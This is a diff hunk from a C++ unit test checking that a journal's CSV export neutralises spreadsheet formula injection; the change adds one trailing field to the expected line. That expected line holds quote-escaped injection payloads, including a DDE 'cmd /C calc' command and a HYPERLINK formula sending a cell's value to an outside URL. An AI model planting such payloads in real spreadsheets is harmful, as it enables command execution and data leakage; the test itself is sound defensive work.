@@ -799,7 +799,7 @@ TEST(Journal, CsvFieldsNeverReadAsFormulas) {
   const std::string line = csv.substr(csv.find("\r\n") + 2);
   EXPECT_EQ(line,
             "2026-01-01 00:00:00,\"'@SUM(A1)\",\"'=HYPERLINK(\"\"http://example.org/?\"\"&D2)\",\"'+cmd|' /C "
-            "calc'!A0\",\"'\r=1+1\",1,\"'\t=1+1\",\"'-Феху\",прямая\r\n");
+            "calc'!A0\",\"'\r=1+1\",1,\"'\t=1+1\",\"'-Феху\",прямая,нет\r\n");
 
   r.tpl = Template("plain", 1);
   r.question = std::string("a\0b", 3);
